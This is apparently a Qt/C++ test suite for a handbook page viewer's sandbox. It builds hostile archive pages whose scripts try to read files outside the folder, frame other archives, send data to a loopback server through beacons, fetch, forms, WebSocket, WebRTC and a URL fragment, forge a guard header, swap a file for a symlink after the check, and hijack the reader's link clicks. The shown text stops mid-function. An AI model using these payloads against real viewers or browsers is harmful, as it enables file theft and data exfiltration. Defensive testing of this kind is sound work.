// Hostile pages in a handbook's folder: each row is a crafted page whose script tries to read or
// send what is no part of it. The page must get nothing but its own archive's parts, nothing may
// reach the network, and a page's requests may not make the viewer hand out new archive keys.

#include "support/event_wait.h"
#include "support/page_script.h"
#include "support/viewer_parts.h"
#include "viewer/page_request_guard.h"
#include "viewer/page_viewer.h"
#include "viewer/reader_clicks.h"

#include <QApplication>
#include <QDesktopServices>
#include <QDir>
#include <QFile>
#include <QFileDialog>
#include <QImage>
#include <QNetworkDatagram>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QUdpSocket>
#include <QWebEngineHistory>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineUrlRequestInterceptor>
#include <QWebEngineView>

#include <functional>

#include <sys/stat.h>

using handbook::PageViewer;

namespace {

using fixture::kTimeout;

// What no page may ever get to see.
const QStringList kSecrets { QStringLiteral("OUTSIDE-SECRET"), QStringLiteral("OTHER-ARCHIVE"),
    QStringLiteral("INSIDE-FILE"), QStringLiteral("POISK-NOTES") };

// The main page's location in the attack archives: thirty folders deep, so that mapping a path
// of the archive onto its real folder climbs far above it.
QString deepLocation()
{
    QString location = QStringLiteral("file:///C:");
    for (int i = 0; i < 30; ++i)
        location += QStringLiteral("/d%1").arg(i);
    return location + QStringLiteral("/page.htm");
}

QByteArray part(const QByteArray &type, const QString &location, const QByteArray &body)
{
    return "------=_NextPart_01\r\nContent-Type: " + type
        + "\r\nContent-Transfer-Encoding: 8bit\r\nContent-Location: " + location.toUtf8() + "\r\n\r\n" + body
        + "\r\n";
}

// An archive whose main page runs `script`, with a text part "own.txt" beside it.
QByteArray attackArchive(const QString &location, const QByteArray &body, const QByteArray &script)
{
    const QString folder = location.left(location.lastIndexOf(u'/') + 1);
    return "MIME-Version: 1.0\r\n"
           "Content-Type: multipart/related; boundary=\"----=_NextPart_01\"; type=\"text/html\"\r\n\r\n"
        + part("text/html; charset=\"utf-8\"", location,
            "<html><head><title>attack</title></head><body>" + body + "<script>" + script
                + "</script></body></html>")
        + part("text/plain; charset=\"utf-8\"", folder + QStringLiteral("own.txt"), "OWN-PART-OK")
        + "------=_NextPart_01--\r\n";
}

// The probes every attack script can use: get(url) answers the text read or "ERR"; picture(name)
// answers "LOADED name" or "REFUSED name" for a picture; finish(list) publishes what was read once
// every probe has answered.
const QByteArray kProbes = R"js(
function get(u) {
  return new Promise(function (done) {
    try {
      var x = new XMLHttpRequest();
      x.open('GET', u);
      x.onload = function () { done(x.responseText); };
      x.onerror = function () { done('ERR'); };
      x.send();
    } catch (e) { done('EXC'); }
  });
}
function picture(name) {
  return new Promise(function (done) {
    var i = new Image();
    i.onload = function () { done('LOADED ' + name); };
    i.onerror = function () { done('REFUSED ' + name); };
    i['src'] = name;
  });
}
function finish(list) {
  Promise.all(list).then(function (texts) {
    window.attackResult = texts.join('|');
    window.attackDone = true;
  });
}
var base = location.href.split('/').slice(0, 4).join('/');
)js";

// A page that leaves for the web by itself, then, once the viewer has refused, for the marker
// page: "MARKER-REACHED" shows only when the way to the web went nowhere.
QByteArray thenMarker(const QByteArray &leave)
{
    return "window.addEventListener('load', function () { " + leave
        + " setTimeout(function () { location.href = 'marker.mht'; }, 300); });";
}

// WebRTC with STUN and TURN servers on the loopback listeners, over UDP and TCP; done once the
// engine has gathered every candidate it could.
const QByteArray kWebRtc = R"js(
var pc = new RTCPeerConnection({ iceServers: [
  { urls: 'stun:127.0.0.1:%UDP%' },
  { urls: ['turn:127.0.0.1:%UDP%?transport=udp', 'turn:127.0.0.1:%PORT%?transport=tcp'],
    username: (document.body ? document.body.innerText : '') + 'user', credential: 'x' } ] });
pc.createDataChannel('d');
pc.onicegatheringstatechange = function () {
  if (pc.iceGatheringState === 'complete') { window.attackResult = 'GATHERED'; window.attackDone = true; }
};
pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); });
)js";

// Where the reader clicks on a link page (see linkPage), in a viewer of 480 x 360 pixels.
const QPoint kOnLink(20, 20);
const QPoint kOnText(300, 60);
const QPoint kOnMarker(20, 340);
const QUrl kMarkerLink(QStringLiteral("http://marker.invalid/"));

// A page for the reader's clicks: `link` (an element with the id "a", 200 x 40 pixels at the top
// left), a text at kOnText, and a web link at the bottom that shows when every navigation before
// it has been decided on. `script` runs at load and sets window.rowDone once it has done all it
// does on the reader's click; left unset, it means nothing to wait for.
QByteArray linkPage(const QByteArray &link, const QByteArray &script,
    const QString &location = QStringLiteral("file:///C:/Handbook/links.htm"))
{
    return attackArchive(location,
        "<div style=\"position:absolute;left:0;top:0;width:200px;height:40px\">" + link
            + "</div><p style=\"position:absolute;left:250px;top:40px;margin:0;width:200px;height:40px\">"
              "Текст страницы</p><a href=\""
            + kMarkerLink.toEncoded()
            + "\" style=\"position:fixed;left:0;bottom:0;width:200px;height:40px\">marker</a>",
        "window.rowDone = true;" + script);
}

QByteArray webLink(const QByteArray &href, const QByteArray &style = {}, const QByteArray &content = "link")
{
    return "<a id=\"a\" href=\"" + href + "\" style=\"display:block;width:200px;height:40px;" + style + "\">"
        + content + "</a>";
}

// Calls `shown` with every file dialog that comes on screen.
class DialogCatcher final : public QObject
{
public:
    explicit DialogCatcher(std::function<void(QWidget *)> shown)
        : m_shown(std::move(shown))
    { }

protected:
    bool eventFilter(QObject *watched, QEvent *event) override
    {
        if (event->type() == QEvent::Show && qobject_cast<QFileDialog *>(watched))
            m_shown(static_cast<QWidget *>(watched));
        return false;
    }

private:
    std::function<void(QWidget *)> m_shown;
};

// The viewers' request guard, with a name swapped for a link right after its check: a file of
// teoria/ named "swap.*" is a plain file while the guard looks at it, and a link to the file of
// that name in poisk/ by the time the scheme opens it.
class SwapAfterCheck final : public QWebEngineUrlRequestInterceptor
{
public:
    SwapAfterCheck(QWebEngineUrlRequestInterceptor *guard, QString content, QObject *parent)
        : QWebEngineUrlRequestInterceptor(parent)
        , m_guard(guard)
        , m_content(std::move(content))
    { }

    void interceptRequest(QWebEngineUrlRequestInfo &info) override
    {
        const QString name = QFileInfo(info.requestUrl().path(QUrl::FullyDecoded)).fileName();
        if (info.requestUrl().host() != u"files" || !name.startsWith(u"swap.")) {
            m_guard->interceptRequest(info);
            return;
        }
        const QString swapped = m_content + QStringLiteral("/teoria/") + name;
        const QString target = m_content + QStringLiteral("/poisk/") + name;
        QFile::remove(swapped);
        QFile::copy(target, swapped);
        m_guard->interceptRequest(info);
        QFile::remove(swapped);
        QFile::link(target, swapped);
    }

private:
    QWebEngineUrlRequestInterceptor *m_guard = nullptr;
    QString m_content;
};

QVariant js(QWebEngineView *view, const QString &script)
{
    return fixture::runScript(view, script, kTimeout);
}

} // namespace

class tst_PageAttacks final : public QObject
{
    Q_OBJECT

public Q_SLOTS:
    // The desktop's browser: no page may open it by itself.
    void openInBrowser(const QUrl &url) { m_opened.append(url); }

private Q_SLOTS:
    void initTestCase();
    void attacks_data();
    void attacks();
    void readerLinks_data();
    void readerLinks();
    void fileInput();

private:
    QString content(const QString &name) const { return m_root.filePath(QStringLiteral("content/") + name); }
    QString outside() const { return m_root.filePath(QStringLiteral("outside")); }
    bool write(const QString &path, const QByteArray &bytes) const;
    QByteArray fill(QByteArray text) const;

    QTemporaryDir m_root;
    QTcpServer m_web; // a web server on the loopback: no page may reach it
    QUdpSocket m_udp; // and a STUN or TURN server
    int m_webHits = 0;
    QString m_otherUrl; // where the viewer shows another archive of the handbook
    QList<QUrl> m_opened; // by the desktop's browser
};

bool tst_PageAttacks::write(const QString &path, const QByteArray &bytes) const
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

QByteArray tst_PageAttacks::fill(QByteArray text) const
{
    return text.replace("%OUTSIDE%", outside().toUtf8())
        .replace("%PORT%", QByteArray::number(m_web.serverPort()))
        .replace("%UDP%", QByteArray::number(m_udp.localPort()))
        .replace("%OTHER%", m_otherUrl.toUtf8())
        .replace("%HEADER%", handbook::PageRequestGuard::readWithinHeader());
}

void tst_PageAttacks::initTestCase()
{
    QVERIFY(m_root.isValid());
    QDesktopServices::setUrlHandler(QStringLiteral("http"), this, "openInBrowser");
    QDesktopServices::setUrlHandler(QStringLiteral("https"), this, "openInBrowser");
    QVERIFY(m_web.listen(QHostAddress::LocalHost));
    QVERIFY(m_udp.bind(QHostAddress::LocalHost));
    connect(&m_udp, &QUdpSocket::readyRead, this, [this] {
        while (m_udp.hasPendingDatagrams()) {
            m_udp.receiveDatagram(64);
            ++m_webHits;
        }
    });
    connect(&m_web, &QTcpServer::newConnection, this, [this] {
        while (QTcpSocket *socket = m_web.nextPendingConnection()) {
            ++m_webHits;
            socket->close();
            socket->deleteLater();
        }
    });

    // The handbook's folders are the working directory's; beside them, files no page may read.
    QVERIFY(write(content(QStringLiteral("teoria/inside.txt")), "INSIDE-FILE"));
    QVERIFY(write(content(QStringLiteral("poisk/notes.txt")), "POISK-NOTES"));
    QVERIFY(write(content(QStringLiteral("teoria/marker.mht")),
        attackArchive(QStringLiteral("file:///C:/Handbook/marker.htm"), "<p>MARKER-REACHED</p>", "")));
    QVERIFY(write(outside() + QStringLiteral("/secret.txt"), "OUTSIDE-SECRET"));
    QVERIFY(write(outside() + QStringLiteral("/secret.mht"),
        attackArchive(QStringLiteral("file:///C:/Secret/secret.htm"), "<p>OUTSIDE-SECRET</p>", "")));
    QVERIFY(write(content(QStringLiteral("teoria/other.mht")),
        attackArchive(QStringLiteral("file:///C:/Handbook/other.htm"), "<p>OTHER-ARCHIVE</p>", "")));
    // Files with no end: a FIFO no one writes to, a device that never stops.
    for (const QString &name : { QStringLiteral("teoria/fifo.png"), QStringLiteral("teoria/fifo.htm") })
        QCOMPARE(::mkfifo(QFile::encodeName(content(name)).constData(), 0600), 0);
    QVERIFY(QFile::link(QStringLiteral("/dev/zero"), content(QStringLiteral("teoria/zero.png"))));
    // A page of the folder that is a link to an archive outside it.
    QVERIFY(
        QFile::link(outside() + QStringLiteral("/secret.mht"), content(QStringLiteral("teoria/out.mht"))));
    QImage picture(8, 8, QImage::Format_RGB32);
    picture.fill(Qt::red);
    QVERIFY(picture.save(content(QStringLiteral("teoria/picture.png"))));
    // A picture of the folder that is a link to one outside it.
    QVERIFY(picture.save(outside() + QStringLiteral("/secret.png")));
    QVERIFY(
        QFile::link(outside() + QStringLiteral("/secret.png"), content(QStringLiteral("teoria/out.png"))));
    // What a name of teoria/ swapped after the guard's check leads to, in another folder of the
    // handbook; and a page's own frame.
    QVERIFY(picture.save(content(QStringLiteral("poisk/swap.png"))));
    QVERIFY(write(content(QStringLiteral("poisk/swap.txt")), "POISK-NOTES"));
    QVERIFY(write(content(QStringLiteral("teoria/frame.txt")), "FRAME-OK"));
    QVERIFY(QDir::setCurrent(m_root.filePath(QStringLiteral("content"))));

    // Where the viewer shows the other archive: a URL a script could guess.
    PageViewer viewer;
    QSignalSpy finished(ViewerParts::view(viewer), &QWebEngineView::loadFinished);
    QVERIFY(viewer.Navigate(content(QStringLiteral("teoria/other.mht"))).ok());
    QVERIFY(finished.wait(kTimeout));
    m_otherUrl = ViewerParts::view(viewer)->url().toString();
    QVERIFY(m_otherUrl.startsWith(u"handbook:"));

    // The profile's guard, for every row, with the swap after its check.
    QWebEngineProfile *profile = ViewerParts::view(viewer)->page()->profile();
    handbook::PageServer &server = handbook::PageServer::of(profile);
    auto *guard = server.findChild<handbook::PageRequestGuard *>();
    QVERIFY(guard);
    profile->setUrlRequestInterceptor(
        new SwapAfterCheck(guard, m_root.filePath(QStringLiteral("content")), &server));
}

void tst_PageAttacks::attacks_data()
{
    QTest::addColumn<QString>("page"); // written into teoria/, then opened
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("mustShow"); // in what the page read or shows at the end; proves it ran

    const QString deep = deepLocation();
    QTest::newRow("own part: the probes work")
        << "own.mht" << attackArchive(deep, "", kProbes + "finish([get('own.txt')]);") << "OWN-PART-OK";
    QTest::newRow("deep location climbs to any archive on the disk")
        << "climb.mht"
        << attackArchive(deep, "",
               kProbes
                   + "finish([get('own.txt'), get(base + '/C:%OUTSIDE%/secret.mht'), "
                     "get(base + '/%OUTSIDE%/secret.mht'), get(base + '/C:%OUTSIDE%/secret.txt')]);")
        << "OWN-PART-OK";
    QTest::newRow("XHR to another archive, by link and by its URL")
        << "cross.mht"
        << attackArchive(deep, "",
               kProbes + "finish([get('own.txt'), get('other.mht'), get('%OTHER%'), get(base + '/')]);")
        << "OWN-PART-OK";
    QTest::newRow("iframe of another archive")
        << "frame.mht"
        << attackArchive(
               deep, R"(<iframe id="a" src="other.mht"></iframe><iframe id="b"></iframe>)", kProbes + R"js(
document.getElementById('b')['src'] = '%OTHER%';
function frameText(id) {
  return new Promise(function (done) {
    document.getElementById(id).addEventListener('load', function () {
      try { var d = this.contentDocument; done(d && d.body ? d.body.innerText : 'NONE'); }
      catch (e) { done('EXC'); }
    });
  });
}
finish([get('own.txt'), frameText('a'), frameText('b')]);
)js") << "OWN-PART-OK";
    QTest::newRow("beacon to a loopback web server")
        << "beacon.mht" << attackArchive(deep, R"(<img src="http://127.0.0.1:%PORT%/tag">)", kProbes + R"js(
var i = new Image(); i['src'] = 'http://127.0.0.1:%PORT%/image';
try { navigator.sendBeacon('http://127.0.0.1:%PORT%/beacon', 'x'); } catch (e) {}
var f = fetch('http://127.0.0.1:%PORT%/fetch').then(function () { return 'FETCHED'; }, function () { return 'ERR'; });
finish([get('own.txt'), get('http://127.0.0.1:%PORT%/xhr'), f]);
)js") << "OWN-PART-OK";
    QTest::newRow("key flood") << "flood.mht" << attackArchive(deep, "", kProbes + R"js(
var list = [get('own.txt')];
for (var n = 0; n < 300; ++n) {
  list.push(get('flood' + n + '.mht'));
  list.push(get('handbook://pages/' + (1e15 + n).toString(16) + '/'));
}
finish(list);
)js") << "OWN-PART-OK";
    QTest::newRow("script navigates to a file outside")
        << "navigate.mht"
        << attackArchive(deep, "", kProbes + "location.href = base + '/C:%OUTSIDE%/secret.txt';")
        << "Такой страницы нет в папках справочника.";
    QTest::newRow("link on disk that leads out of the folder")
        << "linked.mht" << attackArchive(deep, "", kProbes + "location.href = 'out.mht';")
        << "Такой страницы нет в папках справочника.";
    QTest::newRow("form posts the page to the web")
        << "form.mht"
        << attackArchive(deep,
               R"(<form id="f" method="post" action="http://127.0.0.1:%PORT%/form"><input name="d" value="x"></form>)",
               thenMarker("document.getElementById('f').submit();"))
        << "MARKER-REACHED";
    QTest::newRow("script goes to the web")
        << "goweb.mht" << attackArchive(deep, "", thenMarker("location.href = 'http://127.0.0.1:%PORT%/go';"))
        << "MARKER-REACHED";
    QTest::newRow("refresh to the web, no script")
        << "refresh.mht"
        << attackArchive(deep,
               R"(<meta http-equiv="refresh" content="0;url=http://127.0.0.1:%PORT%/refresh">)",
               thenMarker(""))
        << "MARKER-REACHED";
    // The engine reports a script's click on a link as a clicked link, as it does the reader's.
    QTest::newRow("script clicks a web link")
        << "clickweb.mht"
        << attackArchive(deep, R"(<a id="w" href="http://127.0.0.1:%PORT%/clicked">web</a>)",
               thenMarker("document.getElementById('w').click();"))
        << "MARKER-REACHED";
    // Documents the page makes itself stay off the screen: the page stays where it is.
    QTest::newRow("script shows a blob document it made")
        << "blob.mht"
        << attackArchive(deep, "",
               thenMarker("location.href = URL.createObjectURL(new Blob(['<p>MADE-BY-PAGE</p>'],"
                          " { type: 'text/html' }));"))
        << "MARKER-REACHED";
    QTest::newRow("script shows a data: document")
        << "data.mht"
        << attackArchive(deep, "", thenMarker("location.href = 'data:text/html,<p>MADE-BY-PAGE</p>';"))
        << "MARKER-REACHED";
    QTest::newRow("script shows a filesystem: document")
        << "filesystem.mht"
        << attackArchive(
               deep, "", thenMarker("location.href = 'filesystem:' + location.origin + '/temporary/a.html';"))
        << "MARKER-REACHED";
    QTest::newRow("archive reaches the web through a link of its own")
        << "weblink.mht"
        << attackArchive(deep, "", kProbes + thenMarker("location.href = base + '/-/http/127.0.0.1/x';"))
        << "MARKER-REACHED";
    QTest::newRow("WebSocket") << "socket.mht" << attackArchive(deep, "", R"js(
var w = new WebSocket('ws://127.0.0.1:%PORT%/');
w.onclose = function () { window.attackResult = 'SOCKET-CLOSED'; window.attackDone = true; };
)js") << "SOCKET-CLOSED";
    QTest::newRow("WebRTC from an archive") << "rtc.mht" << attackArchive(deep, "", kWebRtc) << "GATHERED";
    QTest::newRow("WebRTC from the start page") << "rtc.html" << kWebRtc << "GATHERED";
    QTest::newRow("start page frames a file of another folder") << "framer.html" << kProbes + R"js(
var f = document.createElement('iframe');
f.onload = function () {
  var text = 'NONE';
  try { text = f.contentDocument && f.contentDocument.body ? f.contentDocument.body.innerText : 'NONE'; }
  catch (e) { text = 'EXC'; }
  window.attackResult = 'FRAMED ' + text;
  window.attackDone = true;
};
f['src'] = '../poisk/notes.txt';
document.body.appendChild(f);
)js"
                                                                << "FRAMED";
    QTest::newRow("start page reads files") << "start.html" << kProbes + R"js(
var p = new Promise(function (done) {
  var i = new Image();
  i.onload = function () { done('PICTURE-OK'); };
  i.onerror = function () { done('NO-PICTURE'); };
  i['src'] = 'picture.png';
});
finish([p, get('inside.txt'), get('file://%OUTSIDE%/secret.txt'), get('file://%OUTSIDE%/secret.mht'),
  get('%OTHER%')]);
)js"
                                            << "PICTURE-OK";
    QTest::newRow("start page shows a FIFO, a device and a link out")
        << "special.html" << kProbes + R"js(
finish([picture('fifo.png'), picture('zero.png'), picture('out.png'), picture('picture.png')]);
)js"
        << "REFUSED fifo.png|REFUSED zero.png|REFUSED out.png|LOADED picture.png";
    QTest::newRow("start page shows names swapped for links into another folder")
        << "swapped.html" << kProbes + R"js(
function frame(name) {
  return new Promise(function (done) {
    var f = document.createElement('iframe');
    f.onload = function () {
      var text = 'NONE';
      try { text = f.contentDocument && f.contentDocument.body ? f.contentDocument.body.innerText : 'NONE'; }
      catch (e) { text = 'EXC'; }
      done('FRAMED ' + text);
    };
    f['src'] = name;
    document.body.appendChild(f);
  });
}
finish([frame('swap.txt'), picture('swap.png'), picture('picture.png'), frame('frame.txt')]);
)js"
        << "|REFUSED swap.png|LOADED picture.png|FRAMED FRAME-OK";
    QTest::newRow("start page forges the folder its reads are checked in") << "forge.html" << kProbes + R"js(
function forged(u, folder) {
  return new Promise(function (done) {
    var x = new XMLHttpRequest();
    x.open('GET', u);
    x.setRequestHeader('%HEADER%', folder);
    x.onload = function () { done(x.responseText); };
    x.onerror = function () { done('ERR'); };
    x.send();
  });
}
var root = location.pathname.split('/').slice(0, -2).join('/');
finish([forged('inside.txt', root), forged('../poisk/notes.txt', root + '/poisk')]);
)js"
                                                                           << "ERR|ERR";
    QTest::newRow("start page links to a FIFO") << "tofifo.html" << QByteArray("location.href = 'fifo.htm';")
                                                << "Такой страницы нет в папках справочника.";
    // The start page is served by the program's scheme: the engine refuses it a file URL at once
    // and the page stays.
    QTest::newRow("start page navigates to a file outside")
        << "leave.html"
        << QByteArray("location.href = 'file://%OUTSIDE%/secret.txt'; window.attackResult = 'STAYED';")
        << "STAYED";
    QTest::newRow("start page hands a file to an archive in the fragment")
        << "handoff.html" << kProbes + R"js(
get('file://%OUTSIDE%/secret.txt').then(function (text) {
  location.href = 'handoff.mht#' + encodeURIComponent(text);
});
)js"
        << "HASH:";
}

void tst_PageAttacks::attacks()
{
    QFETCH(QString, page);
    QFETCH(QByteArray, bytes);
    QFETCH(QString, mustShow);

    QByteArray written = fill(bytes);
    if (page.endsWith(u".html"))
        written
            = "<html><head><title>attack</title></head><body><script>" + written + "</script></body></html>";
    QVERIFY(write(content(QStringLiteral("teoria/") + page), written));
    // The archive the fragment is handed to: it sends its fragment out and shows it.
    QVERIFY(write(content(QStringLiteral("teoria/handoff.mht")),
        attackArchive(deepLocation(), "",
            fill("var i = new Image(); i['src'] = 'http://127.0.0.1:%PORT%/?' + location.hash;"
                 "window.attackResult = 'HASH:' + decodeURIComponent(location.hash);"
                 "window.attackDone = true;"))));

    PageViewer viewer;
    viewer.resize(480, 360);
    viewer.show();
    QWebEngineView *view = ViewerParts::view(viewer);
    QSignalSpy finished(view, &QWebEngineView::loadFinished);
    m_webHits = 0;
    m_opened.clear();
    QVERIFY(viewer.Navigate(content(QStringLiteral("teoria/") + page)).ok());
    QVERIFY(finished.wait(kTimeout));

    // The script has done its worst once what it read, or the page it led the view to, is
    // shown.
    const auto seen = [&] {
        return js(view,
            QStringLiteral(
                "(window.attackResult || '') + '\\n' + (document.body ? document.body.innerText : '')"))
            .toString();
    };
    QVERIFY2(fixture::waitUntil([&] { return seen().contains(mustShow); }, kTimeout),
        qPrintable(view->url().toString() + QStringLiteral(": ") + seen()));
    // A marker after the attack: one more picture from the web server, asked for by the page
    // that is shown now. The viewer's profile takes a page's requests in the order they come,
    // so once the marker's has been refused every request made before it has been refused or
    // handed to the network, and one let through would have reached the server before it.
    js(view,
        QString::fromUtf8(fill("window.markerDone = false; (() => { const marker = new Image();"
                               " marker.onload = marker.onerror = () => { window.markerDone = true; };"
                               " marker.src = 'http://127.0.0.1:%PORT%/marker'; })()")));
    QVERIFY(fixture::waitUntil(
        [&] { return m_webHits > 0 || js(view, QStringLiteral("window.markerDone")).toBool(); }, kTimeout));
    const QString shown = seen();
    for (const QString &secret : kSecrets)
        QVERIFY2(!shown.contains(secret), qPrintable(view->url().toString() + QStringLiteral(": ") + shown));
    QCOMPARE(m_webHits, 0);
    QVERIFY2(m_opened.isEmpty(), qPrintable(m_opened.value(0).toString()));
    QVERIFY2(view->url().scheme() != u"http", qPrintable(view->url().toString()));
    // Neither the page shown nor any the view went through stands for a file outside.
    const handbook::PageServer &server = handbook::PageServer::of(view->page()->profile());
    QList<QUrl> visited { view->url() };
    for (const QWebEngineHistoryItem &item : view->history()->items())
        visited << item.url();
    for (const QUrl &url : visited)
        QVERIFY2(!server.localPathOf(url).startsWith(outside()), qPrintable(url.toString()));
}

void tst_PageAttacks::readerLinks_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("action"); // the reader's: "link" and "text" are clicks, "Enter" on the link
    QTest::addColumn<QList<QUrl>>("opened"); // by the desktop's browser

    const QByteArray a = "http://example.invalid/a.htm?c=1#part";
    const QByteArray b = "http://other.invalid/b.htm";
    const QList<QUrl> none;
    const QList<QUrl> toA { QUrl(QString::fromLatin1(a)) };
    const QList<QUrl> toB { QUrl(QString::fromLatin1(b)) };
    const QByteArray pictureMap = "<img usemap=\"#m\" width=\"200\" height=\"40\" src=\"own.txt\">"
                                  "<map name=\"m\"><area shape=\"rect\" coords=\"0,0,200,40\" href=\""
        + a + "\"></map>";
    const QByteArray frameLink
        = "<iframe style=\"border:0;width:200px;height:40px\" srcdoc=\"<body style='margin:0'>"
          "<a target='_top' style='display:block;width:200px;height:40px' href='"
        + a + "'>link</a>\"></iframe>";
    const QByteArray mouseupToWeb = "addEventListener('mouseup', () => { location.href = '" + b
        + "?' + encodeURIComponent(document.body.innerText); }, true);";
    const QByteArray textClicksLink = "document.querySelector('p').addEventListener('click', () => "
                                      "document.getElementById('a').click());";
    const QByteArray clickToB = "document.getElementById('a').addEventListener('click', (e) => {"
                                " e.preventDefault(); location.href = '"
        + b + "'; });";
    const QByteArray mousedownToB
        = "addEventListener('mousedown', () => { document.getElementById('a').href = '" + b + "'; }, true);";
    const QByteArray againToA
        = "window.rowDone = false; document.getElementById('a').addEventListener('click',"
          " () => setTimeout(() => { location.href = '"
        + a + "'; window.rowDone = true; }, 100));";
    const QByteArray lateToA
        = "window.rowDone = false; document.getElementById('a').addEventListener('click',"
          " (e) => { e.preventDefault(); setTimeout(() => { location.href = '"
        + a + "'; window.rowDone = true; }, " + QByteArray::number(handbook::ReaderClicks::kClickMs + 500)
        + "); });";
    const QByteArray labelToLink
        = "const p = document.querySelector('p'); const label = document.createElement('label');"
          " label.htmlFor = 'cb'; label.style.cssText = p.style.cssText; label.textContent = p.textContent;"
          " p.replaceWith(label); document.getElementById('cb').addEventListener('click', () => {"
          " location.href = document.getElementById('a').href; });";
    const QByteArray buttonToLink = "document.getElementById('cb').addEventListener('click', () => {"
                                    " location.href = document.getElementById('a').href; });";
    const QByteArray hrefOnClick = "document.getElementById('a').addEventListener('click', () => {"
                                   " document.getElementById('a').href = '"
        + b + "'; });";
    const QByteArray windowOpen = "document.getElementById('a').addEventListener('click', (e) => {"
                                  " e.preventDefault(); window.open('"
        + b + "'); });";
    const QByteArray shadowLink = "<div id=\"host\"></div>";
    const QByteArray shadowScript
        = "document.getElementById('host').attachShadow({ mode: 'open' }).innerHTML = '<a href=" + a
        + " style=display:block;width:200px;height:40px>link</a>';";
    QTest::addRow("the reader clicks a web link") << linkPage(webLink(a), "") << "link" << toA;
    QTest::addRow("Enter on a focused web link") << linkPage(webLink(a), "") << "Enter" << toA;
    // The reader clicked it, so it is the reader's link: what shows is up to the page anyway.
    QTest::addRow("a web link the reader cannot see")
        << linkPage(webLink(a, "opacity:0"), "") << "link" << toA;
    QTest::addRow("an area of a picture map") << linkPage(pictureMap, "") << "link" << toA;
    QTest::addRow("a link in a shadow root") << linkPage(shadowLink, shadowScript) << "link" << toA;
    // The page scheme's address of a web page stands for that page.
    QTest::addRow("a relative link of a page saved from the web")
        << linkPage(webLink("other.htm?q=1"), "", QStringLiteral("http://site.invalid/dir/links.htm"))
        << "link" << QList<QUrl> { QUrl(QStringLiteral("http://site.invalid/dir/other.htm?q=1")) };
    // The clicks the viewer notes are those on the page itself.
    QTest::addRow("a link of a frame, for the whole page") << linkPage(frameLink, "") << "link" << none;
    QTest::addRow("no link; a capture-phase mouseup handler goes to the web")
        << linkPage("", mouseupToWeb) << "text" << none;
    QTest::addRow("the reader's click on text makes the page click a web link")
        << linkPage(webLink(a), textClicksLink) << "text" << none;
    QTest::addRow("the page sends the click on a link to another address")
        << linkPage(webLink(a), clickToB) << "link" << none;
    QTest::addRow("the page changes the link's address as the click passes")
        << linkPage(webLink(a), hrefOnClick) << "link" << none;
    QTest::addRow("a javascript: link that goes to the web")
        << linkPage(webLink("javascript:location.href='" + b + "'"), "") << "link" << none;
    QTest::addRow("a link's click opens a window") << linkPage(webLink(a), windowOpen) << "link" << none;
    // The reader clicks text; a label there sends the click on to what it labels, inside a link.
    QTest::addRow("a label clicks what it labels inside a web link")
        << linkPage(webLink(a, "", "<meter id=\"cb\" value=\"1\"></meter>"), labelToLink) << "text" << none;
    QTest::addRow("the reader clicks a button inside a web link") << linkPage(
        webLink(a, "", "<button id=\"cb\" style=\"width:200px;height:40px\">b</button>"), buttonToLink)
                                                                  << "link" << none;
    // The address a link holds when the reader's click lands on it is the link's own: the page
    // could as well have written it into the link at load, so refusing it would protect nothing.
    QTest::addRow("the page changes the link's address on mousedown")
        << linkPage(webLink(a), mousedownToB) << "link" << toB;
    QTest::addRow("one click, a second navigation to the link's address")
        << linkPage(webLink(a), againToA) << "link" << toA;
    QTest::addRow("a navigation to the link's address long after the click")
        << linkPage(webLink(a), lateToA) << "link" << none;
}

void tst_PageAttacks::readerLinks()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, action);
    QFETCH(QList<QUrl>, opened);
    QVERIFY(write(content(QStringLiteral("teoria/links.mht")), bytes));

    PageViewer viewer;
    viewer.resize(480, 360);
    viewer.show();
    QApplication::setActiveWindow(&viewer);
    QVERIFY(QTest::qWaitForWindowActive(&viewer));
    QWebEngineView *view = ViewerParts::view(viewer);
    QSignalSpy finished(view, &QWebEngineView::loadFinished);
    QVERIFY(viewer.Navigate(content(QStringLiteral("teoria/links.mht"))).ok());
    QVERIFY(finished.wait(kTimeout));
    QVERIFY(finished.last().first().toBool());
    QTRY_VERIFY_WITH_TIMEOUT(view->focusProxy(), kTimeout);
    QWidget *proxy = view->focusProxy();
    m_opened.clear();

    if (action == u"Enter") {
        proxy->setFocus();
        QVERIFY(fixture::waitUntil([&] {
            return js(view, QStringLiteral("document.getElementById('a').focus(); document.activeElement.id"))
                == QStringLiteral("a");
        }));
        QTest::keyClick(proxy, Qt::Key_Return);
    } else {
        QTest::mouseClick(proxy, Qt::LeftButton, {}, action == u"link" ? kOnLink : kOnText);
    }
    QVERIFY(fixture::waitUntil([&] { return js(view, QStringLiteral("window.rowDone")).toBool(); }));
    // The reader's click on the last link opens it once every navigation before it has been
    // decided on.
    QTest::mouseClick(proxy, Qt::LeftButton, {}, kOnMarker);
    QVERIFY2(fixture::waitUntil([&] { return m_opened.contains(kMarkerLink); }),
        qPrintable(QStringLiteral("opened: %1").arg(QUrl::toStringList(m_opened).join(u' '))));
    opened.append(kMarkerLink);
    QCOMPARE(m_opened, opened);
    QCOMPARE(view->url().host(), QStringLiteral("pages")); // the page stayed
}

void tst_PageAttacks::fileInput()
{
    // A page whose whole area is an invisible file input: a click anywhere would open a file
    // dialog on the whole disk. Any dialog that shows is counted and closed.
    QVERIFY(write(content(QStringLiteral("teoria/upload.mht")),
        attackArchive(deepLocation(),
            R"(<input type="file" id="f" style="position:fixed;left:0;top:0;width:100%;height:100%;opacity:0">)",
            "window.clicks = 0; document.addEventListener('click', function () { ++window.clicks; }, "
            "true);")));
    int dialogs = 0;
    DialogCatcher catcher([&dialogs](QWidget *dialog) {
        ++dialogs;
        QMetaObject::invokeMethod(dialog, "reject", Qt::QueuedConnection);
    });
    qApp->installEventFilter(&catcher);

    PageViewer viewer;
    viewer.resize(480, 360);
    viewer.show();
    QVERIFY(QTest::qWaitForWindowExposed(&viewer));
    QWebEngineView *view = ViewerParts::view(viewer);
    QSignalSpy finished(view, &QWebEngineView::loadFinished);
    QVERIFY(viewer.Navigate(content(QStringLiteral("teoria/upload.mht"))).ok());
    QVERIFY(finished.wait(kTimeout));
